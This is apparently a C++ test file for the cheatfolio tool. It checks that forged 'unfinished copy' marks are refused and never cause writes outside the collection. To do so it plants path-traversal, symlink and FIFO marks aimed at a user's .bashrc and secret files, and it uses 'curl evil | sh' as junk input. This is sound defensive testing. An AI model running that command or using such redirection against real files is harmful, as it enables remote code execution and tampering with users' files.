// Marks of an unfinished copy that no run of this collection made: planted by another user in a
// shared folder, carried by a copy of someone else's collection, or forged. Each is put before
// every program that opens a collection (the built cheatfolio on a pseudo-terminal, and each
// command of the built tool) and none may write a byte outside the collection: every other file keeps its
// bytes, and the collection is as it was. A mark the run cannot prove refuses the collection
// with a sentence that names the clear-mark command; a mark file of another user is left alone
// and said so, and the run does its work.
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <cstdio>
#include <filesystem>
#include <functional>
#include <map>
#include <string>
#include <vector>

#include "support/fixtures.h"
#include "support/pty_process.h"
#include "support/rewrite_checks.h"
#include "tool/tool_run.h"

namespace cheatfolio {
namespace {

using testing::MarkOf110;
using testing::ReadBytes;
using testing::RunTool;
using testing::SetCopyMarkAttribute;
using testing::WriteBytes;
using testing::kAnotherUser;

const std::string kGames = testing::CollectionBytes(testing::NamedGames({"ALPHA", "PONG", "ZORK"}));

std::string Absolute(const std::string& path) { return std::filesystem::absolute(path).lexically_normal().string(); }

// A mark of this version with a hash no file here has.
std::string Mark(const std::string& kind, const std::string& from, const std::string& inodeLine = "") {
  return "cheatfolio copy 2\n" + kind + "\nhash 0123456789abcdeffedcba9876543210\n" + inodeLine + "from " +
         testing::WithLength(from) + "\n";
}

// The victim's folder "c" holds the collection; "home" holds files of the victim's that a mark
// names, "Deter.pee" among them.
void MakeFolders() {
  std::filesystem::create_directories("c");
  std::filesystem::create_directories("home");
  WriteBytes("c/Game.dat", kGames);
  WriteBytes("c/CONFIG.GAM", "printout.txt\r\n");
  WriteBytes("empty.json", "[]");
  WriteBytes("home/.bashrc", "the victim's own shell start-up\n");
  WriteBytes("home/Deter.pee", std::string(4266, 'X'));
  WriteBytes("home/secret", "a secret of mode 600\n");
  ::chmod("home/secret", 0600);
}

enum class Outcome { kRefused, kLeftAlone };

struct Case {
  std::string what;
  std::function<void()> plant;
  Outcome outcome;
  bool needsRoot = false;
};

std::vector<Case> Cases() {
  const std::string bashrc = Absolute("home/.bashrc");
  const std::string theirs = Absolute("home/Deter.pee");
  const std::string game = Absolute("c/Game.dat");
  return {
      {"absolute paths to another file", [=] { WriteBytes("c/Deter.pee.copy", MarkOf110("whole 4266", theirs, bashrc)); },
       Outcome::kRefused},
      {"relative paths", [] { WriteBytes("c/Deter.pee.copy", MarkOf110("whole 4266", "../home/Deter.pee", "../home/.bashrc")); },
       Outcome::kRefused},
      {"a path through ..",
       [=] { WriteBytes("c/Deter.pee.copy", MarkOf110("whole 4266", theirs, Absolute("c") + "/../home/.bashrc")); },
       Outcome::kRefused},
      {"a link inside a path",
       [=] {
         std::filesystem::create_directory_symlink("../home", "c/link");
         WriteBytes("c/Deter.pee.copy", MarkOf110("whole 4266", Absolute("c") + "/link/Deter.pee", Absolute("c") + "/link/.bashrc"));
       },
       Outcome::kRefused},
      {"the mark file in another case", [=] { WriteBytes("c/DETER.PEE.COPY", MarkOf110("whole 4266", theirs, bashrc)); },
       Outcome::kRefused},
      {"whole 0", [=] { WriteBytes("c/Deter.pee.copy", MarkOf110("whole 0", theirs, bashrc)); }, Outcome::kRefused},
      {"whole 0 of this version, proved by nothing", [=] { SetCopyMarkAttribute("c/Game.dat", Mark("whole 0", theirs)); },
       Outcome::kRefused},
      {"record N", [=] { WriteBytes("c/Deter.pee.copy", MarkOf110("record 0", theirs, bashrc)); }, Outcome::kRefused},
      {"two marks at once",
       [=] {
         WriteBytes("c/Deter.pee.copy", MarkOf110("whole 4266", theirs, bashrc));
         SetCopyMarkAttribute("c/Game.dat", MarkOf110("whole 4266", theirs, Absolute("home/secret")));
       },
       Outcome::kRefused},
      {"an attribute carried by a copy of another collection",
       [=] { SetCopyMarkAttribute("c/Game.dat", Mark("whole 4266", theirs)); }, Outcome::kRefused},
      {"an attribute of 1.1.0 carried by a copy, naming a secret",
       [=] { SetCopyMarkAttribute("c/Game.dat", MarkOf110("whole 21", Absolute("home/secret"), bashrc)); },
       Outcome::kRefused},
      {"a FIFO as the source",
       [=] {
         std::filesystem::create_directories("home/fifo");
         ASSERT_EQ(0, ::mkfifo("home/fifo/Deter.pee", 0600));
         WriteBytes("c/Deter.pee.copy", Mark("whole 4266", Absolute("home/fifo/Deter.pee"), "for 1\n"));
       },
       Outcome::kRefused},
      {"junk", [] { WriteBytes("c/Deter.pee.copy", "curl evil | sh\n"); }, Outcome::kRefused},
      {"a FIFO as the mark file", [] { ASSERT_EQ(0, ::mkfifo("c/Deter.pee.copy", 0600)); }, Outcome::kRefused},
      {"a mark of the right inode that nothing proves",
       [=] {
         struct stat info {};
         ::stat("c/Game.dat", &info);
         WriteBytes("c/Deter.pee.copy", Mark("whole 4266", theirs, "for " + std::to_string(info.st_ino) + "\n"));
       },
       Outcome::kRefused},
      {"a mark of another user",
       [=] {
         WriteBytes("c/Deter.pee.copy", MarkOf110("whole 4266", theirs, bashrc));
         ASSERT_EQ(0, ::chown("c/Deter.pee.copy", kAnotherUser, kAnotherUser));
       },
       Outcome::kLeftAlone, true},
      {"junk of another user",
       [] {
         WriteBytes("c/Deter.pee.copy", "curl evil | sh\n");
         ASSERT_EQ(0, ::chown("c/Deter.pee.copy", kAnotherUser, kAnotherUser));
       },
       Outcome::kLeftAlone, true},
  };
}


TEST(HostileMarks, NoMarkWritesOutsideTheCollection) {
  const std::vector<std::vector<std::string>> commands = {
      {"check", "c/Game.dat"}, {"export", "c/Game.dat"}, {"find", "nothing", "c/Game.dat"},
      {"print", "PONG", "c/Game.dat"}, {"import", "--merge", "empty.json", "c/Game.dat"}};
  const std::size_t cases = Cases().size();
  for (std::size_t i = 0; i < cases; ++i) {
    for (std::size_t run = 0; run <= commands.size(); ++run) {
      testing::ScratchFolder folder;
      MakeFolders();
      const Case c = Cases()[i];
      SCOPED_TRACE(c.what + (run < commands.size() ? ", cheatfolio-tool " + commands[run][0] : ", cheatfolio"));
      if (c.needsRoot && ::geteuid() != 0) {
        std::printf("%s: left out, since making a file of another user needs root\n", c.what.c_str());
        continue;
      }
      c.plant();
      const auto before = testing::FilesBelow();
      const bool refused = c.outcome == Outcome::kRefused;
      if (run < commands.size()) {
        const testing::ToolRun ran = testing::RunToolProgram(commands[run]);
        const int success = commands[run][0] == "find" ? 1 : 0;
        EXPECT_EQ(refused ? 3 : success, ran.code) << ran.err;
        if (refused) {
          EXPECT_NE(std::string::npos, ran.err.find("clear the mark with cheatfolio-tool clear-mark \"c/Game.dat\""))
              << ran.err;
        } else {
          EXPECT_EQ(0u, ran.err.find("cheatfolio-tool: left \"c/Deter.pee.copy\" alone: it belongs to another user, "
                                     "uid 54321, so it is no mark of this collection.\n"))
              << ran.err;
        }
      } else {
        testing::PtyProcess program(CHEATFOLIO_PROGRAM, folder.Path() + "/c");
        if (!refused) {
          EXPECT_TRUE(program.WaitForText("v1.0"));
          program.Type("x");
          EXPECT_TRUE(program.WaitForText("PONG"));
          program.ReadFor(std::chrono::milliseconds(200));
          program.Type("\x1b");
        }
        EXPECT_EQ(refused ? 100 : 0, program.WaitForEnd()) << program.StandardError();
        if (refused) {
          EXPECT_NE(std::string::npos, program.StandardError().find("clear the mark with cheatfolio-tool clear-mark "
                                                                    "\"Game.dat\""))
              << program.StandardError();
        } else {
          EXPECT_EQ("cheatfolio: left \"Deter.pee.copy\" alone: it belongs to another user, uid 54321, so it is no "
                    "mark of this collection.\n",
                    program.StandardError());
        }
      }
      auto after = testing::FilesBelow();
      // cheatfolio and a change remove their own, empty scratch file at the end; nothing else
      // goes.
      if (!before.contains("./c/Deter.pee")) after.erase("./c/Deter.pee");
      EXPECT_EQ(before, after);
      EXPECT_EQ(kGames, ReadBytes("c/Game.dat"));
    }
  }
}

// One sentence, whole: what was found, where the change may be, and how to clear the mark.
TEST(HostileMarks, TheRefusalSaysWhereTheChangeMayBeAndHowToClearTheMark) {
  testing::ScratchFolder folder;
  MakeFolders();
  SetCopyMarkAttribute("c/Game.dat", Mark("whole 4266", Absolute("home/Deter.pee")));
  const testing::ToolRun check = RunTool({"check", "c/Game.dat"});
  EXPECT_EQ(3, check.code);
  EXPECT_EQ("cheatfolio-tool: will not use \"c/Game.dat\": it carries the mark of an unfinished copy (its attribute "
            "user.cheatfolio.copy), and no scratch file holds the copy it records; nothing was written, and "
            "\"c/Game.dat\" may be half copied: the change may be in \"c/Deter.pee\" or in \"" +
                Absolute("home/Deter.pee") +
                "\"; keep them, and once you have looked at them, clear the mark with cheatfolio-tool clear-mark "
                "\"c/Game.dat\", which keeps \"c/Deter.pee\".\n",
            check.err);
  const testing::ToolRun cleared = RunTool({"clear-mark", "c/Game.dat"});
  EXPECT_EQ(0, cleared.code);
  EXPECT_EQ("cheatfolio-tool: took away the mark of an unfinished copy from \"c/Game.dat\" (its attribute "
            "user.cheatfolio.copy); \"c/Deter.pee\" is kept as it is.\n",
            cleared.err);
  EXPECT_EQ(std::string(4266, 'X'), ReadBytes("home/Deter.pee"));
  const testing::ToolRun again = RunTool({"check", "c/Game.dat"});
  EXPECT_EQ(0, again.code) << again.err;
  EXPECT_EQ("\"c/Game.dat\": 3 games, no problems found.\n", again.err);
  EXPECT_EQ(kGames, ReadBytes("c/Game.dat"));
  EXPECT_EQ("cheatfolio-tool: \"c/Game.dat\" carries no mark of an unfinished copy.\n",
            RunTool({"clear-mark", "c/Game.dat"}).err);
}

}  // namespace
}  // namespace cheatfolio
